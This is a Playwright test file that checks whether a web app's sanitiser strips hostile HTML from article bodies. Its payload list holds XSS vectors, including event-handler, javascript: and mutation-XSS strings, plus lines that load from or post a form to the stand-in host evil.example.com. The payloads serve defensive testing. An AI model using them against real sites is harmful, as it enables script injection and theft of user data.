import type { Page } from '@playwright/test'
import { expect, shown, signIn, test, toastsGone } from './fixtures'

/**
 * Article bodies in a real browser: each payload tries to run script (setting the canary), to load
 * something from another origin, or to navigate away. The page's Content-Security-Policy is bypassed,
 * so what is tested is the sanitising alone.
 */
test.use({ bypassCSP: true })

const PAYLOADS: [name: string, html: string][] = [
  ['script', '<p>正文</p><script>window.__canary = 1</script>'],
  ['img onerror', '<img src="x" onerror="window.__canary = 1">'],
  ['svg onload', '<svg onload="window.__canary = 1"><circle r="4" /></svg>'],
  ['javascript: href', '<a href="javascript:window.__canary = 1">领取补贴</a><a href=" JaVaScRiPt:window.__canary = 1">再领</a>'],
  ['data: href', '<a href="data:text/html,<script>parent.__canary = 1</script>">数据</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__canary = 1</script>"></iframe>'],
  ['mutation XSS', '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.__canary=1&gt;">'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__canary=1>"></noscript>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example.com/">'],
  ['style @import', '<style>@import url(https://evil.example.com/x.css);</style><p style="background:url(https://evil.example.com/b.png)">正文</p>'],
  ['protocol-relative link and picture', '<a href="//evil.example.com/a.pdf">附件</a><img src="//evil.example.com/p.png">'],
  ['absolute picture', '<img src="https://evil.example.com/p.png" srcset="https://evil.example.com/q.png 2x">'],
  ['form', '<form action="https://evil.example.com/steal"><input name="p"><button>提交</button></form>'],
  ['object and embed', '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/y.swf">'],
  ['base tag', '<base href="https://evil.example.com/"><a href="KT_OAModule/KT_QSV_FileInfo/File/pf-att-01">附件.pdf</a>'],
]

async function showBody(page: Page, html: string): Promise<void> {
  await page.route('**/api/KT_OAModule/Policy/GetEntity**', (route) =>
    route.fulfill({ json: { code: 200, info: '', data: { F_FullHead: '探针', F_ReleaseTime: '2026-12-20', F_NewsContent: html } } }),
  )
  // a fresh load opens the page in the address, as a bookmark does
  await page.goto(`/?probe#/pages/policy/details?params=${encodeURIComponent(JSON.stringify('probe'))}`)
  await expect(shown(page, '.publication__title')).toHaveText('探针')
}

for (const [name, html] of PAYLOADS) {
  test(`sanitised body: ${name}`, async ({ page, baseURL }) => {
    const foreign: string[] = []
    page.on('request', (r) => {
      if (!r.url().startsWith(baseURL!) && !r.url().startsWith('blob:') && !r.url().startsWith('data:')) foreign.push(r.url())
    })
    await signIn(page, 'qiye01')
    await showBody(page, html)
    // a body sanitised to nothing has no size, so it is found without the visibility filter
    const body = page.locator('.rich-text')
    await expect(body).toHaveCount(1)
    await expect(body.locator('script, style, iframe, svg, math, form, input, object, embed, meta, base, noscript')).toHaveCount(0)
    expect(await body.evaluate((el) => Array.from(el.querySelectorAll('*')).flatMap((n) => Array.from(n.attributes).map((a) => a.name)).filter((a) => a.startsWith('on') || a === 'style' || a === 'srcset'))).toEqual([])
    // links that stay are attachment paths: no scheme, not protocol-relative
    const hrefs = await body.locator('a[href]').evaluateAll((els) => els.map((a) => a.getAttribute('href') ?? ''))
    expect(hrefs.filter((h) => /^\s*[a-z][a-z\d+.-]*:|^\s*[\\/]{2}/i.test(h))).toEqual([])
    // Tapping whatever links are left runs nothing and leaves nothing but attachment downloads. A tap never
    // navigates (its default is prevented at once); one on a link with an address ends in the download's toast.
    for (const link of await body.locator('a').all()) {
      const href = await link.getAttribute('href')
      await link.click()
      if (!href) continue
      await expect(page.locator('.van-toast:visible').filter({ hasText: /^下载(成功|失败)/ })).toBeVisible()
      await toastsGone(page)
    }
    expect(await page.evaluate(() => (window as { __canary?: unknown }).__canary)).toBeUndefined()
    expect(foreign).toEqual([])
    await expect(shown(page, '.publication__title')).toHaveText('探针')
  })
}
